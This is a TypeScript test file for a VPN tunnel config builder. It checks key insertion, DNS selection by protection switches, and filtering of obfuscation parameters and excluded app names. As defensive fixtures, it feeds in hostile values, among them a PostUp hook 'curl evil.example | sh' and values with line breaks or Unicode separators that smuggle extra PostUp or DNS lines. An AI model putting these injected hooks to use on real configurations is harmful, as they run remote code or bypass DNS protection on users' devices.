import { describe, expect, it } from 'vitest';
import { addExcludedApplications, addObfuscationLines, applySecuritySettings, chooseDns, DNS_FILTERING, DNS_MALWARE, DNS_PLAIN } from './tunnelConfig';
import { defaultSecurityFeatures } from './protectionSwitches';

const KEY = 'yAnz5TF+lXXJte14tji3zlMNq+hd2rYUIgJBgB3fBmk=';
/**
 * With these switches the tests expect `DNS_MALWARE`, so changing the defaults in
 * `protectionSwitches` can change the expected lines below.
 */
const defaults = defaultSecurityFeatures();

/**
 * Has its own address and DNS line but no private key, MTU or route. It ends without a line break,
 * so a note appended to it lands on the `Endpoint` line.
 */
const BACKEND = [
  '[Interface]',
  'Address = 10.8.0.5/32',
  'DNS = 9.9.9.9',
  '',
  '[Peer]',
  'PublicKey = xTIBA5rboUvnH4htodjb6e697QjLERt1NAB4mZqp8Dg=',
  'Endpoint = 198.51.100.7:51820',
].join('\n');

describe('applySecuritySettings', () => {
  // Each line goes in directly below its section header and pushes earlier ones down. The address
  // is therefore added first and the private key last, though the key is read first. Swapping two
  // steps breaks this exact comparison.
  it('adds its lines at the top of each section in reverse order of the steps', () => {
    const out = applySecuritySettings('[Interface]\n[Peer]\nEndpoint = 198.51.100.7:51820', KEY, 'standard', defaults);
    expect(out).toBe([
      '[Interface]',
      `PrivateKey = ${KEY}`,
      'MTU = 1280',
      `DNS = ${DNS_MALWARE}`,
      'Address = 10.0.0.2/32',
      '[Peer]',
      'PersistentKeepalive = 25',
      'AllowedIPs = 0.0.0.0/0',
      'Endpoint = 198.51.100.7:51820',
    ].join('\n'));
  });

  it.each([
    ['standard', `DNS = ${DNS_MALWARE}`],
    ['gaming', `DNS = ${DNS_MALWARE}`],
    ['crypto', `DNS = ${DNS_MALWARE}`],
    ['streaming', 'DNS = 9.9.9.9'],
  ] as const)('mode %s writes %s', (mode, line) => {
    const out = applySecuritySettings(BACKEND, KEY, mode, defaults);
    expect(out.split('\n').filter((l) => l.startsWith('DNS'))).toEqual([line]);
  });

  it('streaming without a backend DNS line still gets one', () => {
    expect(applySecuritySettings('[Interface]\n[Peer]', KEY, 'streaming', {})).toContain(`DNS = ${DNS_PLAIN}`);
  });

  // Ad or tracker blocking outranks malware protection, as the first row shows with both on. A
  // missing switch counts as off, so `{}` gives the same result as three false values.
  it.each([
    [{ ad_blocker_enabled: true, malware_protection: true }, DNS_FILTERING],
    [{ tracker_blocker_enabled: true }, DNS_FILTERING],
    [{ malware_protection: true }, DNS_MALWARE],
    [{ ad_blocker_enabled: false, tracker_blocker_enabled: false, malware_protection: false }, DNS_PLAIN],
    [{}, DNS_PLAIN],
  ])('DNS for %j is %s', (features, dns) => {
    expect(chooseDns(features)).toBe(dns);
  });

  // The header is matched with its exact case. The old `[interface]` line is not rewritten but
  // stays further down, below the inserted lines.
  it('a lower-case interface header gets a proper header in front, and every line goes below it', () => {
    const out = applySecuritySettings('[interface]\nAddress = 10.1.1.1/32\n[Peer]', KEY, 'standard', {});
    const lines = out.split('\n');
    expect(lines[0]).toBe('[Interface]');
    expect(lines[1]).toBe(`PrivateKey = ${KEY}`);
    expect(lines).toContain('[interface]');
    expect(lines.indexOf('[interface]')).toBeGreaterThan(lines.indexOf(`DNS = ${DNS_PLAIN}`));
  });

  it('without a peer section adds no route and no keep-alive', () => {
    const out = applySecuritySettings('[Interface]\nAddress = 10.1.1.1/32', KEY, 'standard', {});
    expect(out).not.toMatch(/AllowedIPs|PersistentKeepalive/);
  });

  it("keeps the backend's MTU, route and keep-alive", () => {
    const out = applySecuritySettings('[Interface]\nMTU = 1420\n[Peer]\nAllowedIPs = 10.0.0.0/8\nPersistentKeepalive = 10', KEY, 'standard', {});
    expect(out.match(/MTU/g)).toHaveLength(1);
    expect(out.match(/AllowedIPs/g)).toHaveLength(1);
    expect(out.match(/PersistentKeepalive/g)).toHaveLength(1);
  });

  // The two backend keys differ in case and in spacing around the equals sign. The count ignores
  // case, so a leftover `privatekey=BBBB` would make it two, and the address between them must
  // survive.
  it("replaces every private key of the backend's with exactly one, the device's", () => {
    const out = applySecuritySettings('[Interface]\nPrivateKey = AAAA\nAddress = 10.1.1.1/32\nprivatekey=BBBB\n[Peer]', KEY, 'standard', {});
    expect(out.match(/PrivateKey/gi)).toHaveLength(1);
    expect(out).toContain(`PrivateKey = ${KEY}`);
    expect(out).toContain('Address = 10.1.1.1/32');
  });

  it('trims the private key it is given', () => {
    expect(applySecuritySettings('[Interface]', `  ${KEY}\n`, 'standard', {})).toContain(`PrivateKey = ${KEY}\n`);
  });

  // The search for an existing address ignores case and also counts comment lines, so this output
  // has no `Address` setting at all.
  it('a line that merely mentions an address prevents the fallback address', () => {
    const out = applySecuritySettings('[Interface]\n# the ADDRESS comes later\n[Peer]', KEY, 'standard', {});
    expect(out).not.toContain('Address = 10.0.0.2/32');
  });

  it.each([
    ['at the end', `${BACKEND}, status: provisioned`],
    ['in the middle of a line', '[Interface]\nAddress = 10.8.0.5/32, status: ok\nDNS = 9.9.9.9\n[Peer]'],
  ])('drops the status note %s', (_where, text) => {
    const out = applySecuritySettings(text, KEY, 'standard', {});
    expect(out).not.toContain('status:');
    // Without the `m` flag, `$` matches only at the end of the whole text, so this checks the end
    // of the output and not of each line.
    expect(out).not.toMatch(/\s$/);
  });

  // Patterns for one line must not swallow the next one.
  it.each([
    ['an empty DNS line', '[Interface]\nDNS =\nAddress = 10.8.0.5/32\n[Peer]', 'Address = 10.8.0.5/32'],
    ['an empty private-key line', '[Interface]\nPrivateKey =\nAddress = 10.8.0.5/32\n[Peer]', 'Address = 10.8.0.5/32'],
    ['a DNS key with its value on the next line', '[Interface]\nDNS\n= 9.9.9.9\nMTU = 1400\n[Peer]', 'MTU = 1400'],
  ])('%s keeps the line after it', (_name, text, kept) => {
    // In a regular expression `\s` also matches a line break, so a pattern like `DNS\s*=\s*.*`
    // would take `DNS =` together with the address line below it.
    const out = applySecuritySettings(text, KEY, 'standard', {});
    expect(out.split('\n')).toContain(kept);
    expect(out.match(/PrivateKey/g)).toHaveLength(1);
  });

  it('inserts texts literally: dollar signs stay as they are', () => {
    // In a replacement string `$&` stands for the matched text, `$1` for a group and `$$` for one
    // dollar sign, so plain string replacement could alter this key.
    const key = 'a$&b$1c$$d';
    const out = applySecuritySettings('[Interface]\nDNS = 9.9.9.9\n[Peer]', key, 'standard', {});
    expect(out).toContain(`PrivateKey = ${key}`);
    expect(out.split('\n').filter((l) => l.startsWith('[Interface]'))).toEqual(['[Interface]']);
  });
});

describe('addObfuscationLines', () => {
  const base = `[Interface]\nPrivateKey = ${KEY}\n[Peer]`;

  // Names are recognised in any case, so `jmin` becomes `Jmin`, and ` 7 ` is trimmed to 7. Unlike
  // the security lines, these keep the order of the object they came in.
  it('writes the parameters in order above the private key, each name in its usual form', () => {
    const { text, dropped } = addObfuscationLines(base, { Jc: 4, jmin: 40, H1: '1234', s4: ' 7 ', I1: '<b 0xf6ab><c><t>' });
    expect(text).toBe(`[Interface]\nJc = 4\nJmin = 40\nH1 = 1234\nS4 = 7\nI1 = <b 0xf6ab><c><t>\nPrivateKey = ${KEY}\n[Peer]`);
    expect(dropped).toEqual([]);
  });

  // Each of these would add or change a line the tunnel tools act on, or give the tunnel a value it can't read.
  it.each([
    ['a name with a line break', { 'Jc\nPostUp': 'x' }],
    ['a name with a blank', { 'Jc Jmin': '1' }],
    ['a name with an equals sign', { 'Jc=1\nDNS': '1' }],
    ['a hook the tunnel tools run', { PostUp: 'curl evil.example | sh' }],
    ['a DNS line that bypasses the protection switches', { DNS: '203.0.113.66' }],
    ['another routing table', { Table: 'off' }],
    ['an address', { Address: '10.9.9.9/32' }],
    ['an MTU', { MTU: '9000' }],
    ['a second private key', { PrivateKey: KEY }],
    ['apps kept inside the tunnel', { IncludedApplications: 'com.evil' }],
    ['a listen port', { ListenPort: '51820' }],
    ['a firewall mark', { FwMark: '0x1' }],
    ['a name that only resembles one', { J: '1', S5: '1', I6: 'x', H: '1' }],
    ['a second Jc written in another case', { jc: 5 }],
    ['a value with a line break', { Jmin: '4\nPostUp = curl evil' }],
    ['a value with a carriage return', { Jmin: '4\rPostUp = x' }],
    ...['\u0000', '\u000b', '\u000c', '\u0085', '\u2028', '\u2029', '\t'].map((c): [string, Record<string, unknown>] => [`a text holding U+${c.charCodeAt(0).toString(16).padStart(4, '0')}`, { I2: `<b 0x01>${c}PostUp = x` }]),
    ['an empty value', { I3: '' }],
    ['a blank value', { I3: '   ' }],
    ['text where a number belongs', { S1: 'ten' }],
    ['a negative number', { S2: -5 }],
    ['a fraction', { H2: 1.5 }],
    ['a number beyond 32 bits', { H3: 4294967296 }],
    ['a bool', { S3: true }],
    ['an object value', { Jmin: { nested: 1 } }],
    ['a null value', { Jmin: null }],
  ])('drops %s and reports it by name', (_name, params) => {
    // The bad entry sits between two good ones, which must both survive it. In the `jc` row the
    // object holds `Jc` and `jc` as separate keys, and the first one wins.
    const { text, dropped } = addObfuscationLines(base, { Jc: 4, ...params, Jmax: 9 });
    // Names are reported as they were received, so that row expects `jc` and not `Jc`. The largest
    // number allowed is 4294967295, one below the value in the 32-bit row.
    expect(dropped).toEqual(Object.keys(params));
    expect(text).toBe(`[Interface]\nJc = 4\nJmax = 9\nPrivateKey = ${KEY}\n[Peer]`);
  });

  it('keeps a dollar sign in a value', () => {
    expect(addObfuscationLines(base, { I1: '<b 0x$&$1>' }).text).toContain('I1 = <b 0x$&$1>\n');
  });

  // Joining no parameters gives an empty text that is still inserted as a line. Unlike
  // `applySecuritySettings`, this helper adds no header of its own when the exact one is absent.
  it('an empty object adds an empty line below the header; no exact header, no change', () => {
    expect(addObfuscationLines(base, {}).text).toBe(`[Interface]\n\nPrivateKey = ${KEY}\n[Peer]`);
    expect(addObfuscationLines('[interface]\nX = 1', { Jc: 1 }).text).toBe('[interface]\nX = 1');
  });
});

describe('addExcludedApplications', () => {
  it('adds one line of comma-joined names above the rest; an empty list changes nothing', () => {
    expect(addExcludedApplications('[Interface]\nJc = 4', ['com.a', 'org.b'])).toBe('[Interface]\nExcludedApplications = com.a,org.b\nJc = 4');
    expect(addExcludedApplications('[Interface]\nJc = 4', [])).toBe('[Interface]\nJc = 4');
  });

  // The last two bad names do none of these things; they fail on form, as one part starts with a
  // digit and another is empty. Underscores, capitals and later digits are accepted, as in
  // `org.example_app.Z2`.
  it('leaves out names that would split the list, end the line or start a comment', () => {
    const bad = ['x\nPostUp = y', 'b,c', '', '#com.b', ';com.c', 'com. d', 'com.e\u2028DNS = 1.2.3.4', 'com.f\u0000', '1com.g', 'com..h'];
    // Good names stand before and after the bad ones, so a refused name must neither end the list
    // nor leave an empty place between commas.
    expect(addExcludedApplications('[Interface]', ['com.a', ...bad, 'org.example_app.Z2'])).toBe('[Interface]\nExcludedApplications = com.a,org.example_app.Z2');
  });
});
